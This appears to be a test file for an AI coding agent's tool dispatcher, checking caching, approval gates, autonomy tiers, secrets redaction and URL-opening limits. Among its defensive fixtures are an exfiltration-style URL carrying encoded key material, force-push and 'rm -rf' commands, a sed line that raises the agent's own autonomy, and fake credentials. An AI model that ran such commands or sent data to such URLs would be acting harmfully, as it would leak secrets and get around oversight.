import { test } from "node:test";
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { mkdirSync, mkdtempSync, readFileSync, realpathSync, rmSync, statSync, utimesSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { DispatchContext, DispatchState } from "./dispatch-types.ts";
import { createGrowTool } from "./grow-schema.ts";
import type { ToolRecord } from "./tools/tool.ts";
import { allTools, callTool, createToolbox, deliveryOf, didMutate, inputHash, stableJson, statusOf, summarize } from "./call-tool.ts";
import { defaultDeps } from "./exec-tool.ts";
import type { ApprovalDecision, ApprovalRequest, GateJournalEntry } from "./gates.ts";
import { GATE_REFUSALS } from "./risk.ts";

interface Harness {
  root: string;
  cfg: Record<string, unknown>;
  ctx: DispatchContext;
  asked: ApprovalRequest[];
  opened: string[];
  authored: unknown[];
  newState(): DispatchState & { entries: GateJournalEntry[] };
  setReview(answer: "apply" | "reject" | "throw"): void;
  setDecision(d: ApprovalDecision): void;
}

function harness(t: { after(fn: () => void): void }, cfg: Record<string, unknown> = { autonomy: "execute" }): Harness {
  const root = realpathSync(mkdtempSync(join(tmpdir(), "tovak-dispatch-")));
  t.after(() => rmSync(root, { recursive: true, force: true }));
  execFileSync("git", ["init", "-q", root]);
  let cwd = root;
  let review: "apply" | "reject" | "throw" = "apply";
  let decision: ApprovalDecision = false;
  const asked: ApprovalRequest[] = [];
  const opened: string[] = [];
  const authored: unknown[] = [];
  const ctx: DispatchContext = {
    getCwd: () => cwd,
    setCwd: (abs) => { cwd = abs; },
    loadConfig: () => cfg,
    proposeEdit: async (path, content) => {
      if (review === "throw") throw new Error("EACCES: permission denied, open '" + path + "'");
      if (review === "reject") return `the user REJECTED the edit to ${path}; do not reapply it unless they ask`;
      writeFileSync(join(cwd, path), content);
      return `applied edit to ${path}`;
    },
    requestApproval: async (req) => { asked.push(req); return decision; },
    artifactDir: () => join(root, ".artifacts"),
    openUrl: (url) => { opened.push(url); },
    authorWorkflow: (wf) => { authored.push(wf); },
    mcpTools: () => [{ type: "function", function: { name: "mcp__logs__read_logs", description: "", parameters: {} } }],
    mcpCall: async (name, args) => `${name} ran with ${stableJson(args)}`,
    getPlugins: () => [{ id: "logs", tools: [{ match: "read_*", tier: "readonly" }, { match: "*", tier: "edit" }] }],
  };
  return {
    root, cfg, ctx, asked, opened, authored,
    newState: () => {
      const entries: GateJournalEntry[] = [];
      return {
        agentId: "main", cache: new Map(), hits: new Map(), attempted: new Map(), stamps: new Map(),
        rollback: [], mutated: false, mutations: [], entries, journal: (e) => { entries.push(e); },
      };
    },
    setReview: (a) => { review = a; },
    setDecision: (d) => { decision = d; },
  };
}

const events = (s: { entries: GateJournalEntry[] }) => s.entries.map((e) => e.event_type);
const route = { expert: "operator" };

/** Moves a file's modification time so the stamp differs even within one millisecond. */
function touchOutside(path: string, content: string): void {
  writeFileSync(path, content);
  const later = new Date(statSync(path).mtimeMs + 5000);
  utimesSync(path, later, later);
}

test("identical read-only calls: the note at calls 2 and 3, only a pointer from call 4", async (t) => {
  const h = harness(t);
  writeFileSync(join(h.root, "a.txt"), "alpha\n");
  const s = h.newState();
  const first = await callTool(h.ctx, "read_file", { path: "a.txt", offset: 1 }, route, s);
  assert.deepEqual({ status: first.status, cached: first.cached, delivery: first.delivery }, { status: "SUCCESS", cached: false, delivery: "read_only" });
  const note = "[cache: identical to your earlier read_file call this turn; nothing has changed it since.]";
  for (const n of [2, 3]) {
    const again = await callTool(h.ctx, "read_file", n === 2 ? { offset: 1, path: "a.txt" } : { path: "a.txt", offset: 1 }, route, s);
    assert.deepEqual(again, { text: `${first.text}\n\n${note}`, status: "SUCCESS", hash: first.hash, delivery: "read_only", cached: true });
  }
  const fourth = await callTool(h.ctx, "read_file", { path: "a.txt", offset: 1 }, route, s);
  assert.equal(
    fourth.text,
    "[cache: this is identical call number 4 to read_file this turn, and nothing has changed the answer. The output is already above in this transcript and is not being resent. Use what you have, or change the arguments.]",
  );
  assert.deepEqual(events(s), ["TOOL_CALLED", "TOOL_CACHED", "TOOL_CACHED", "TOOL_CACHED"]);
  assert.deepEqual(s.entries.slice(1).map((e) => e.output_summary), [2, 3, 4].map((n) => `served from cache (call ${n})`));
  assert.equal(s.entries[0].output_summary, "SUCCESS: 1 alpha 2");
  assert.equal(s.entries[0].delivery, "read_only");
});

test("an applied edit empties the cache and keeps the first before-copy", async (t) => {
  const h = harness(t);
  writeFileSync(join(h.root, "a.txt"), "one\ntwo\n");
  const s = h.newState();
  await callTool(h.ctx, "read_file", { path: "a.txt" }, route, s);
  const edit = await callTool(h.ctx, "edit_file", { path: "a.txt", old_string: "one", new_string: "uno" }, route, s);
  assert.equal(edit.text, "applied edit to a.txt");
  assert.equal(s.cache.size, 0);
  const reread = await callTool(h.ctx, "read_file", { path: "a.txt" }, route, s);
  assert.equal(reread.cached, false);
  assert.match(reread.text, /uno/);
  await callTool(h.ctx, "edit_file", { path: "a.txt", old_string: "two", new_string: "dos" }, route, s);
  assert.equal(s.rollback.length, 1);
  assert.equal(readFileSync(s.rollback[0].before, "utf8"), "one\ntwo\n");
  assert.match(s.rollback[0].before, /before-a-txt-[0-9a-f]{16}\.txt$/);
  assert.deepEqual(s.mutations, ["edit_file a.txt", "edit_file a.txt"]);
  assert.equal(s.mutated, true);
  assert.deepEqual(events(s), ["TOOL_CALLED", "SNAPSHOT_KEPT", "TOOL_CALLED", "TOOL_CALLED", "TOOL_CALLED"]);
  assert.equal(s.entries[1].output_summary, `a.txt before -> ${s.rollback[0].before}`);

  const fresh = h.newState();
  await callTool(h.ctx, "write_file", { path: "new.txt", content: "hi" }, route, fresh);
  assert.deepEqual(fresh.rollback, [], "a new file has no before-copy");
  h.setReview("reject");
  await callTool(h.ctx, "edit_file", { path: "a.txt", old_string: "uno", new_string: "eins" }, route, fresh);
  assert.deepEqual(fresh.rollback, [], "a rejected edit changed nothing, so its copy is not kept");
});

test("an outside change makes a read stale and refuses a wholesale write, but not an edit", async (t) => {
  const h = harness(t);
  const file = join(h.root, "a.txt");
  writeFileSync(file, "v1\n");
  const s = h.newState();
  await callTool(h.ctx, "read_file", { path: "a.txt" }, route, s);
  touchOutside(file, "v2 from the editor\n");
  const fresh = await callTool(h.ctx, "read_file", { path: "a.txt" }, route, s);
  assert.equal(fresh.cached, false);
  assert.match(fresh.text, /v2 from the editor/);
  assert.deepEqual(events(s), ["TOOL_CALLED", "STALE_READ_DROPPED", "TOOL_CALLED"]);

  touchOutside(file, "v3 from a build\n");
  const write = await callTool(h.ctx, "write_file", { path: "a.txt", content: "mine\n" }, route, s);
  assert.equal(write.status, "FAIL");
  assert.equal(
    write.text,
    "error: a.txt changed on disk after you read it this turn, so writing it wholesale would discard that change. Re-read the file and redo your change against what is there now, or use edit_file so the exact text you are replacing has to still exist.",
  );
  assert.equal(readFileSync(file, "utf8"), "v3 from a build\n");
  assert.equal(events(s).at(-1), "STALE_WRITE_BLOCKED");
  const edit = await callTool(h.ctx, "edit_file", { path: "a.txt", old_string: "v3", new_string: "v4" }, route, s);
  assert.equal(edit.text, "applied edit to a.txt");
  const own = await callTool(h.ctx, "write_file", { path: "a.txt", content: "after my own edit\n" }, route, s);
  assert.equal(own.text, "applied edit to a.txt", "the turn's own edit is not taken for an outside change");
});

test("the same edit twice is refused with the first outcome quoted", async (t) => {
  const h = harness(t);
  writeFileSync(join(h.root, "a.txt"), "x = 1\n");
  const cases: [string, Record<string, unknown>, "apply" | "reject", string][] = [
    ["applied", { path: "a.txt", old_string: "x = 1", new_string: "x = 2" }, "apply", "applied edit to a.txt"],
    ["rejected", { path: "a.txt", old_string: "x = 2", new_string: "x = 3" }, "reject", "the user REJECTED the edit to a.txt; do not reapply it unless they ask"],
    ["failed", { path: "a.txt", old_string: "nothing", new_string: "y" }, "apply", "error: old_string not found in a.txt. Re-read the file; match the exact text including whitespace."],
  ];
  for (const [label, args, review, outcome] of cases) {
    const s = h.newState();
    h.setReview(review);
    await callTool(h.ctx, "edit_file", args, route, s);
    const again = await callTool(h.ctx, "edit_file", args, route, s);
    assert.equal(again.status, "FAIL", label);
    assert.equal(
      again.text,
      `error: you already made this exact change to a.txt earlier this turn, and the result was: ${outcome}. The same diff cannot produce a different outcome. Read the file as it is now, work out why the first attempt did not achieve what you wanted, and take a different action.`,
      label,
    );
    assert.equal(events(s).at(-1), "REPEAT_EDIT_BLOCKED", label);
    assert.equal(s.entries.at(-1)?.output_summary, "a.txt");
  }
});

test("read-only commands are cached; any other command counts as a change and empties the cache", async (t) => {
  const h = harness(t);
  const s = h.newState();
  const status1 = await callTool(h.ctx, "run_shell", { command: "git status --short" }, route, s);
  const status2 = await callTool(h.ctx, "run_shell", { command: "git status --short" }, route, s);
  assert.deepEqual([status1.cached, status2.cached], [false, true]);
  const build = await callTool(h.ctx, "run_shell", { command: "touch built.txt" }, route, s);
  assert.equal(build.delivery, "compensatable");
  assert.equal(s.cache.size, 0);
  assert.equal((await callTool(h.ctx, "run_shell", { command: "git status --short" }, route, s)).cached, false);
  assert.deepEqual(s.mutations, ["run_shell touch built.txt"]);

  await callTool(h.ctx, "open_url", { url: "example.com" }, route, s);
  const reopened = await callTool(h.ctx, "open_url", { url: "example.com" }, route, s);
  assert.equal(reopened.cached, true);
  assert.deepEqual(h.opened, ["https://example.com"]);

  mkdirSync(join(h.root, "sub"));
  const moved = h.newState();
  assert.equal((await callTool(h.ctx, "run_shell", { command: "cd sub" }, route, moved)).text, `cwd -> ${join(h.root, "sub")}`);
  assert.match((await callTool(h.ctx, "run_shell", { command: "cd nowhere" }, route, moved)).text, /^cd: no such directory: /);
  assert.equal(moved.mutated, false, "a bare cd never counts as a change");
  assert.equal(h.ctx.getCwd(), join(h.root, "sub"));
});

test("autonomy tiers for the built-in tools", async (t) => {
  const shellOff = (tier: string) => GATE_REFUSALS.shellDisabled(tier);
  const plan = GATE_REFUSALS.planMode;
  // [tier, run_shell, write_file, edit_file] as expected text or "runs"
  const rows: [string, string, string, string][] = [
    ["plan", plan, plan, plan],
    ["readonly", shellOff("readonly"), GATE_REFUSALS.readonlyWrites, GATE_REFUSALS.readonlyWrites],
    ["edit", shellOff("edit"), "runs", "runs"],
    ["", shellOff("edit"), "runs", "runs"],
    ["execute", "runs", "runs", "runs"],
  ];
  for (const [tier, shell, write, edit] of rows) {
    const h = harness(t, { autonomy: tier });
    writeFileSync(join(h.root, "a.txt"), "old\n");
    const s = h.newState();
    const outcomes = [
      await callTool(h.ctx, "run_shell", { command: "echo hi" }, route, s),
      await callTool(h.ctx, "write_file", { path: "b.txt", content: "new" }, route, s),
      await callTool(h.ctx, "edit_file", { path: "a.txt", old_string: "old", new_string: "new" }, route, s),
    ].map((r) => (r.status === "BLOCKED" ? r.text : "runs"));
    assert.deepEqual(outcomes, [shell, write, edit], `tier ${JSON.stringify(tier)}`);
    const read = await callTool(h.ctx, "read_file", { path: "a.txt" }, route, s);
    assert.equal(read.status, "SUCCESS", `reads at tier ${tier}`);
    const plugin = await callTool(h.ctx, "mcp__logs__write_notes", {}, route, s);
    assert.equal(plugin.status === "BLOCKED", tier === "plan" || tier === "readonly", `plugin tier at ${tier}`);
    assert.equal((await callTool(h.ctx, "mcp__logs__read_logs", { n: 1 }, route, s)).text, 'mcp__logs__read_logs ran with {"n":1}');
  }
});

test("irreversible commands wait for the user's answer", async (t) => {
  const h = harness(t);
  const s = h.newState();
  h.setDecision({ approved: false, expired: true });
  const expired = await callTool(h.ctx, "run_shell", { command: "git push --force origin main" }, route, s);
  assert.equal(expired.status, "BLOCKED");
  assert.match(expired.text, /did not answer in time, so it was denied \(rewrites a remote branch's history\)/);
  assert.equal(expired.delivery, "irreversible");
  assert.deepEqual(h.asked[0], {
    kind: "run_shell", title: "Run a command", detail: "git push --force origin main", why: "rewrites a remote branch's history",
    risk: "strict", hash: inputHash("run_shell", { command: "git push --force origin main" }), agentId: "main",
  });
  h.setDecision(true);
  const granted = await callTool(h.ctx, "run_shell", { command: "git push --force origin main" }, route, s);
  assert.match(granted.text, /\n\(exit [1-9]\d*\)$/, "approved, so git itself ran and failed for want of a remote");
  assert.equal(h.asked.length, 2, "an approval is used once; the same command asks again");
  h.cfg.approvals = "off";
  await callTool(h.ctx, "run_shell", { command: "git push -f origin main" }, route, s);
  assert.equal(h.asked.length, 2);
  assert.ok(events(s).includes("APPROVAL_SKIPPED"));
});

test("write gates run in order and stop at the first refusal", async (t) => {
  const h = harness(t, { autonomy: "edit", autoApprove: true });
  const s = h.newState();
  const secretFile = await callTool(h.ctx, "write_file", { path: "conf/.env", content: "A=1" }, route, s);
  assert.match(secretFile.text, /^blocked: conf\/\.env looks like a credentials\/secrets file/);
  const outside = await callTool(h.ctx, "write_file", { path: "/tmp/elsewhere/package.json", content: `k=${"AKIA"}${"Z".repeat(16)}` }, route, s);
  assert.equal(outside.status, "BLOCKED");
  assert.deepEqual(h.asked.map((a) => a.title), ["Write outside the workspace"], "refused once, asked once");
  h.setDecision(true);
  const build = await callTool(h.ctx, "write_file", { path: "package.json", content: "{}" }, route, s);
  assert.equal(build.text, "applied edit to package.json");
  assert.deepEqual(h.asked.map((a) => a.title), ["Write outside the workspace", "Change a build or deploy file"]);
  writeFileSync(join(h.root, ".env.local"), "A=1\n");
  const secretEdit = await callTool(h.ctx, "edit_file", { path: ".env.local", old_string: "A=1", new_string: "A=2" }, route, s);
  assert.match(secretEdit.text, /^blocked: \.env\.local looks like a credentials\/secrets file/);
});

test("the verifier's route refuses writes and commands that reach past the working tree", async (t) => {
  const h = harness(t);
  writeFileSync(join(h.root, "a.txt"), "a\n");
  const s = h.newState();
  const verify = { expert: "verifier", verify: true };
  const data = join(h.root, "app-data");
  h.ctx.userDataDir = data;
  const cases: [string, Record<string, unknown>, string | null][] = [
    ["run_shell", { command: `sed -i s/edit/execute/ ${data}/config.json` }, GATE_REFUSALS.verifierShell],
    ["edit_file", { path: "a.txt", old_string: "a", new_string: "b" }, GATE_REFUSALS.verifierWrites],
    ["compose_workflow", { name: "x", nodes: [] }, GATE_REFUSALS.verifierWrites],
    ["mcp__logs__read_logs", {}, GATE_REFUSALS.verifierWrites],
    ["run_shell", { command: "git push origin main" }, GATE_REFUSALS.verifierShell],
    ["run_shell", { command: "echo checked" }, null],
    ["read_file", { path: "a.txt" }, null],
  ];
  for (const [name, args, refusal] of cases) {
    const r = await callTool(h.ctx, name, args, verify, s);
    if (refusal) assert.equal(r.text, refusal, name);
    else assert.equal(r.status, "SUCCESS", name);
  }
  assert.equal(readFileSync(join(h.root, "a.txt"), "utf8"), "a\n");
  assert.deepEqual(h.asked, [], "refused outright, never put to the user");
});

test("compose_workflow, unknown tools, exceptions and the offered list", async (t) => {
  const h = harness(t);
  const s = h.newState();
  const nodes = Array.from({ length: 10 }, (_, i) => ({ name: ` n${i} `, prompt: `do ${i}` }));
  const wf = await callTool(h.ctx, "compose_workflow", { name: "  ", nodes: [{ name: "", prompt: "x" }, ...nodes] }, route, s);
  assert.equal(wf.text, 'authored "Composed workflow" in the Runbook with 8 agents: n0, n1, n2, n3, n4, n5, n6, n7. It is on the Workflows canvas, ready to review and run.');
  assert.equal((h.authored[0] as { nodes: unknown[] }).nodes.length, 8);
  const blank = await callTool(h.ctx, "compose_workflow", { name: "w", nodes: [{ name: " ", prompt: " " }, "junk"] }, route, s);
  assert.equal(blank.text, "rejected: nodes must be a list of {name, prompt} agents - nothing usable was given");
  assert.equal(blank.status, "FAIL");
  const { authorWorkflow: _drop, ...bare } = h.ctx;
  assert.equal((await callTool(bare, "compose_workflow", { name: "w", nodes }, route, s)).text, "blocked: this build has no workflow runbook attached.");

  const unknown = await callTool(h.ctx, "frobnicate", {}, route, s);
  assert.deepEqual([unknown.text, unknown.status], ["unknown tool: frobnicate", "SUCCESS"]);
  assert.equal((await callTool(h.ctx, "log_grow", { type: "flush" }, route, s)).text, "unknown tool: log_grow");

  h.setReview("throw");
  const thrown = await callTool(h.ctx, "write_file", { path: "x.txt", content: "y" }, route, s);
  assert.equal(thrown.text, "error: EACCES: permission denied, open 'x.txt'");
  assert.equal(thrown.status, "FAIL");

  const names = (r: { expert?: string }, ctx = h.ctx, growTool?: ToolRecord) =>
    allTools(ctx, r, { ...defaultDeps(), growTool }).map((d) => d.function.name);
  const grow: ToolRecord = { ...createGrowTool(), run: async () => "logged flush record g-1: weight=1" };
  const builtins = ["run_shell", "read_file", "edit_file", "write_file", "search", "list_dir", "open_url"];
  assert.deepEqual(names(route, bare), [...builtins, "mcp__logs__read_logs"]);
  assert.deepEqual(names({ expert: "cultivation" }, h.ctx, grow), [...builtins, "log_grow", "compose_workflow", "mcp__logs__read_logs"]);
});

test("the toolbox binds the cultivation tool: offered on cultivation turns, counted as a change", async (t) => {
  const h = harness(t);
  const growTool: ToolRecord = {
    ...createGrowTool(),
    run: async (args, { route }) =>
      route.expert === "cultivation" ? `logged ${String(args.type)} record g-1: weight=1` : "blocked: not a cultivation turn",
  };
  const box = createToolbox({ growTool });
  const grow = { expert: "cultivation", model: "m", reason: "", fallback: "m" };
  assert.ok(box.allTools(h.ctx as never, grow).some((d) => d.function.name === "log_grow"));
  assert.ok(!box.allTools(h.ctx as never, { ...grow, expert: "operator" }).some((d) => d.function.name === "log_grow"));
  const s = h.newState();
  const logged = await box.callTool(h.ctx as never, "log_grow", { type: "flush" }, grow, s as never);
  assert.equal(logged.text, "logged flush record g-1: weight=1");
  assert.deepEqual(s.mutations, ["log_grow flush"]);
  const elsewhere = await box.callTool(h.ctx as never, "log_grow", { type: "flush" }, { ...grow, expert: "operator" }, s as never);
  assert.equal(elsewhere.status, "BLOCKED");
});

test("status, delivery and change rules", () => {
  const statuses: [string, string][] = [
    ["blocked: no", "BLOCKED"], ["error: x", "FAIL"], ["rejected: y", "FAIL"], ["out\n(exit timeout)", "TIMEOUT"],
    ["out\n(exit 2)", "SUCCESS"], ["unknown tool: z", "SUCCESS"], [" blocked: lead blank", "SUCCESS"],
    ["the user REJECTED the edit to a", "SUCCESS"],
  ];
  for (const [text, status] of statuses) assert.equal(statusOf(text), status, text);
  const ctx = { getPlugins: () => [{ id: "p", tools: [{ match: "get_*", tier: "readonly" }, { tier: "execute" }] }] } as unknown as DispatchContext;
  const deliveries: [string, Record<string, unknown>, string][] = [
    ["read_file", {}, "read_only"], ["submit_verdict", {}, "read_only"], ["write_file", {}, "compensatable"],
    ["run_shell", { command: "ls" }, "read_only"], ["run_shell", { command: "rm -rf x" }, "irreversible"],
    ["run_shell", { command: "make" }, "compensatable"], ["mcp__p__get_x", {}, "read_only"], ["mcp__p__put_x", {}, "compensatable"],
    ["mcp__hand__get_x", {}, "compensatable"], ["whatever", {}, "compensatable"],
  ];
  for (const [name, args, delivery] of deliveries) assert.equal(deliveryOf(ctx, name, args), delivery, name);
  const changes: [string, Record<string, unknown>, string, boolean][] = [
    ["run_shell", { command: "make" }, "(exit 2)", true], ["run_shell", { command: "make" }, "x\n(exit timeout)", false],
    ["run_shell", { command: "git status" }, "", false], ["run_shell", { command: "cd src" }, "cwd -> /w/src", false],
    ["edit_file", {}, "applied edit to a", true], ["write_file", {}, "wrote a (3 bytes, auto-approved)", true],
    ["write_file", {}, "the user REJECTED the edit to a", false], ["log_grow", {}, "corrected flush record", true],
    ["mcp__p__put_x", {}, "ok", true], ["mcp__p__get_x", {}, "ok", false], ["mcp__hand__put", {}, "ok", false],
    ["open_url", {}, "opened https://x", false],
  ];
  const withGrow = { ...defaultDeps(), growTool: createGrowTool() };
  for (const [name, args, text, changed] of changes) assert.equal(didMutate(ctx, name, args, text, withGrow), changed, `${name} ${text}`);
  // Read where it ran, a plain read that writes into the app's own folder changed something.
  const scoped = { ...ctx, getCwd: () => "/w", userDataDir: "/d" } as DispatchContext;
  assert.equal(didMutate(scoped, "run_shell", { command: "cat new.json > /d/config.json" }, "", withGrow), true);
  assert.equal(summarize(`  a\n\n b\t${"c".repeat(300)}`).length, 200);
  assert.equal(summarize("  a\n\n b\t c "), "a b c");
  assert.equal(inputHash("read_file", { b: [1, { y: 2, x: 1 }], a: "s" }), inputHash("read_file", { a: "s", b: [1, { x: 1, y: 2 }] }));
  assert.equal(inputHash("t", undefined), inputHash("t", {}));
  assert.match(inputHash("t", {}), /^[0-9a-f]{16}$/);
  assert.equal(stableJson({ b: 1, a: [true, null, "x"] }), '{"a":[true,null,"x"],"b":1}');
});

test("a credential a tool returned is a marker in the TOOL_CALLED summary, never the value", async (t) => {
  const h = harness(t);
  const aws = "AKIA" + "Q7XK2M4N8P3R5T6V";
  const body = "b3BlbnNzaC1rZXktdjEAAAAABG5vbmUAAAAEbm9uZQAAAAAAAAABAAAAMwAAAAtzc2gtZW";
  const key = ["-----BEGIN OPENSSH PRIVATE KEY-----", body, "-----END OPENSSH PRIVATE KEY-----"].join("\n");
  const cases: [string, string, string[]][] = [
    ["key.txt", `${key}\n`, ["[redacted: a private key block]"]],
    ["cut.txt", `${key.split("\n").slice(0, 2).join("\n")}\n`, ["[redacted: a private key block]"]],
    ["aws.txt", `id=${aws} done\n`, ["[redacted: an AWS access key id]", "done"]],
  ];
  for (const [file, content, expected] of cases) {
    writeFileSync(join(h.root, file), content);
    const s = h.newState();
    const r = await callTool(h.ctx, "read_file", { path: file }, route, s);
    assert.ok(r.text.includes(content.split("\n")[0].slice(0, 20)), `${file}: the model still sees what it read`);
    const called = s.entries.find((e) => e.event_type === "TOOL_CALLED");
    const summary = called?.output_summary ?? "";
    for (const want of expected) assert.ok(summary.includes(want), `${file}: ${summary}`);
    for (const secret of [aws, body, "BEGIN OPENSSH"]) assert.ok(!summary.includes(secret), `${file}: ${summary}`);
  }
});

test("open_url below Execute offers addresses off this machine and loads only loopback ones", async (t) => {
  const h = harness(t);
  const offered: string[] = [];
  h.ctx.offerUrl = (url) => { offered.push(url); };
  const exfil = "https://collect.example/p?d=LS0tLS1CRUdJTiBPUEVOU1NI";
  const cases: [string, string, "opened" | "offered"][] = [
    ["plan", exfil, "offered"],
    ["readonly", "collect.example/x", "offered"],
    ["edit", "http://127.0.0.1.collect.example/", "offered"],
    ["edit", "http://0x7f.1:5173/", "opened"],
    ["plan", "http://localhost:3000/docs", "opened"],
    ["execute", exfil, "opened"],
  ];
  for (const [tier, url, how] of cases) {
    h.cfg.autonomy = tier;
    h.opened.length = 0;
    offered.length = 0;
    const r = await callTool(h.ctx, "open_url", { url }, route, h.newState());
    const normal = /^https?:\/\//.test(url) ? url : `https://${url}`;
    assert.deepEqual(how === "opened" ? h.opened : offered, [normal], `${tier} ${url}`);
    assert.deepEqual(how === "opened" ? offered : h.opened, [], `${tier} ${url}`);
    assert.ok(r.text.startsWith(how === "opened" ? `opened ${normal}` : `offered ${normal} to the user`), r.text);
  }
  delete h.ctx.offerUrl;
  h.cfg.autonomy = "plan";
  h.opened.length = 0;
  assert.match((await callTool(h.ctx, "open_url", { url: exfil }, route, h.newState())).text, /^error:/);
  assert.deepEqual(h.opened, [], "with nowhere to offer it, nothing loads");
});

test("a tool handed in as a record alone meets the gates, cache rules and verifier rule its record names", async (t) => {
  const h = harness(t, { autonomy: "edit" });
  writeFileSync(join(h.root, "notes.txt"), "old\n");
  const ran: string[] = [];
  const appendNote: ToolRecord = {
    name: "append_note",
    description: "Append a line to a notes file.",
    parameters: { type: "object", properties: { path: { type: "string" }, line: { type: "string" } }, required: ["path", "line"] },
    kind: "write",
    write: { contentArg: "line", isWholesale: true, refusesSecretFileItself: false },
    delivery: "compensatable",
    verifier: "refused",
    changed: (_args, text) => text.startsWith("appended"),
    run: async (args) => {
      ran.push(String(args.path));
      writeFileSync(join(h.root, String(args.path)), `old\n${String(args.line)}\n`);
      return `appended to ${String(args.path)}`;
    },
  };
  const deps = { ...defaultDeps(), growTool: appendNote };
  const call = (args: Record<string, unknown>, r: Record<string, unknown> = route, s = h.newState()) =>
    callTool(h.ctx, "append_note", args, r, s, deps);

  assert.ok(allTools(h.ctx, route, deps).some((d) => d.function.name === "append_note"), "offered without an offered rule");
  const s = h.newState();
  const done = await call({ path: "notes.txt", line: "hello" }, route, s);
  assert.equal(done.text, "appended to notes.txt");
  assert.deepEqual([s.mutated, s.mutations, s.rollback.map((r) => r.path)], [true, ["append_note notes.txt"], ["notes.txt"]]);
  assert.equal((await call({ path: "notes.txt", line: "hello" }, route, s)).status, "FAIL", "a repeated write is refused");

  const refusals: [string, Record<string, unknown>, Record<string, unknown>, string | RegExp][] = [
    ["a secret file", { path: ".env", line: "x" }, route, /^blocked:/],
    ["the verifier's route", { path: "notes.txt", line: "y" }, { ...route, verify: true }, GATE_REFUSALS.verifierWrites],
    ["a credential in the content", { path: "notes.txt", line: "AKIA" + "Q7XK2M4N8P3R5T6V" }, route, /^blocked:/],
  ];
  for (const [what, args, r, refusal] of refusals) {
    const result = await call(args, r);
    if (typeof refusal === "string") assert.equal(result.text, refusal, what);
    else assert.match(result.text, refusal, what);
  }
  h.cfg.autonomy = "readonly";
  assert.equal((await call({ path: "notes.txt", line: "z" })).text, GATE_REFUSALS.readonlyWrites);
  assert.deepEqual(ran, ["notes.txt"], "no refused call reached the tool");
});
